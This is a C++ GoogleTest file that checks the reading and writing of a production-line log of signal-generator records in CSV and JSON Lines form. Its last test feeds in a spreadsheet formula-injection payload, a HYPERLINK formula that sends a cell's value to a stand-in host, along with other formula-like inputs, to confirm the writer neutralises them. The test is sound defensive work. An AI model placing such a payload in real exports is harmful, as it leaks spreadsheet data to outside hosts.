// The production line's log read back: each generator's latest record,
// whatever the fields of its records hold, and refusal of a file that is no
// such log. What a record says of settings it did not see.

#include <gtest/gtest.h>

#include <map>
#include <set>
#include <string>
#include <vector>

#include "core/ProductionRecord.h"

namespace tessaline {
namespace {

ProductionEntry Entry(const std::string& serial, bool confirmed, const std::string& message = {}) {
  ProductionEntry entry;
  entry.Time = "2026-12-17T10:42:07+01:00";
  entry.Serial = serial;
  entry.Path = "sim:generator-1";
  entry.Confirmed = confirmed;
  entry.Message = message;
  entry.ProfileFingerprint = confirmed ? "f1" : "f2";
  if (confirmed) entry.Settings = TDeviceSettings{};
  return entry;
}

TEST(ProductionRecord, ALogReadsBackAsWritten) {
  // A serial with a comma and a quote, a message over several lines (as an
  // echo that differs gives), a serial that failed before it was confirmed.
  const std::vector<ProductionEntry> entries = {
      Entry("LAB,\"7\"", true),
      Entry("SIM-0002", false,
            "Error get device echo.\nThe generator holds Low band Pilot1 160.001 MHz; "
            "160.000 MHz was sent."),
      Entry("SIM-0003", false, "Time out operation."),
      Entry("SIM-0003", true),
  };
  for (const RecordFormat format : {RecordFormat::Csv, RecordFormat::JsonLines}) {
    SCOPED_TRACE(format == RecordFormat::Csv ? "csv" : "jsonl");
    std::string text = RecordHeader(format);
    for (const ProductionEntry& entry : entries) text += RecordLine(format, entry);
    const RecordLog log = ReadRecordLog(text);
    EXPECT_EQ(log.Format, format);
    const std::map<GeneratorKey, LatestRecord> latest = {
        {{"sim:generator-1", "LAB,\"7\""}, {true, "f1"}},
        {{"sim:generator-1", "SIM-0002"}, {false, "f2"}},
        {{"sim:generator-1", "SIM-0003"}, {true, "f1"}},
    };
    ASSERT_EQ(log.Latest.size(), latest.size());
    for (const auto& [key, record] : latest) {
      SCOPED_TRACE(key.second);
      EXPECT_EQ(log.Latest.at(key).Confirmed, record.Confirmed);
      EXPECT_EQ(log.Latest.at(key).ProfileFingerprint, record.ProfileFingerprint);
    }
  }
}

TEST(ProductionRecord, AFileThatIsNoLogIsRefused) {
  const std::string header = RecordHeader(RecordFormat::Csv);
  const std::string line = RecordLine(RecordFormat::Csv, Entry("SIM-0001", true));
  const std::vector<std::string> texts = {
      R"({"tvStandard":0,"low":{}})"
      "\n",                                               // a profile
      "serial,result\r\nSIM-0001,confirmed\r\n",          // another table
      "time,result\r\n2026,confirmed\r\n",                // no serial column
      header + line.substr(0, line.rfind(',')) + "\r\n",  // a record short of a field
      header + line + "2026-12-17,\"SIM-0002",            // cut off inside quotes
      RecordLine(RecordFormat::JsonLines, Entry("SIM-0001", true)) + "SIM-0002 confirmed\n",
  };
  for (const std::string& text : texts) {
    SCOPED_TRACE(text);
    EXPECT_THROW(ReadRecordLog(text), RecordLogError);
  }
}

// A log written before records carried a fingerprint matches no profile.
TEST(ProductionRecord, ARecordWithoutFingerprintMatchesNoProfile) {
  const RecordLog log = ReadRecordLog(
      "time,serial,path,hardware,result,message\r\n2026-12-17T10:42:07+01:00,SIM-0001,sim:generator-1,1,confirmed,\r\n");
  ASSERT_EQ(log.Latest.size(), 1u);
  const LatestRecord& record = log.Latest.at({"sim:generator-1", "SIM-0001"});
  EXPECT_TRUE(record.Confirmed);
  EXPECT_EQ(record.ProfileFingerprint, "");
}

// A generator that did not answer: every settings field is empty, none
// filled in from a model's defaults.
TEST(ProductionRecord, SettingsNotReadAreLeftEmpty) {
  const std::set<std::string> told = {"time", "serial", "path", "result", "message", "profile", "profile_sha256"};
  ProductionEntry entry = Entry("SIM-0002", false, "Time out operation.");
  entry.ProfileName = "p.json";
  for (const auto& [name, text] : RecordFields(entry)) {
    SCOPED_TRACE(name);
    EXPECT_EQ(text.empty(), told.count(name) == 0) << text;
  }
}

// Fields a spreadsheet would take for a formula stay text, and read back
// as written; so does a field that starts with the apostrophe that marks them.
TEST(ProductionRecord, FormulaLikeFieldsStayTextAndReadBack) {
  const std::vector<std::string> serials = {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
                                            "-2+3",
                                            "+1",
                                            "@SUM(A1)",
                                            "\tx",
                                            "\rx",
                                            "'=1",
                                            "'x",
                                            "'",
                                            "a=b"};
  std::string text = RecordHeader(RecordFormat::Csv);
  for (const std::string& serial : serials) {
    ProductionEntry entry = Entry(serial, true);
    entry.Path = serial;
    const std::string line = RecordLine(RecordFormat::Csv, entry);
    // After the time, each field as a spreadsheet sees it: quoted or not,
    // it starts with no formula sign.
    for (std::size_t at = line.find(','); at != std::string::npos; at = line.find(',', at + 1)) {
      std::size_t start = at + 1;
      if (line[start] == '"') ++start;
      EXPECT_EQ(std::string("=+-@\t\r").find(line[start]), std::string::npos) << line;
    }
    text += line;
  }
  const RecordLog log = ReadRecordLog(text);
  ASSERT_EQ(log.Latest.size(), serials.size());
  for (const std::string& serial : serials) EXPECT_EQ(log.Latest.count({serial, serial}), 1u) << serial;
}

}  // namespace
}  // namespace tessaline
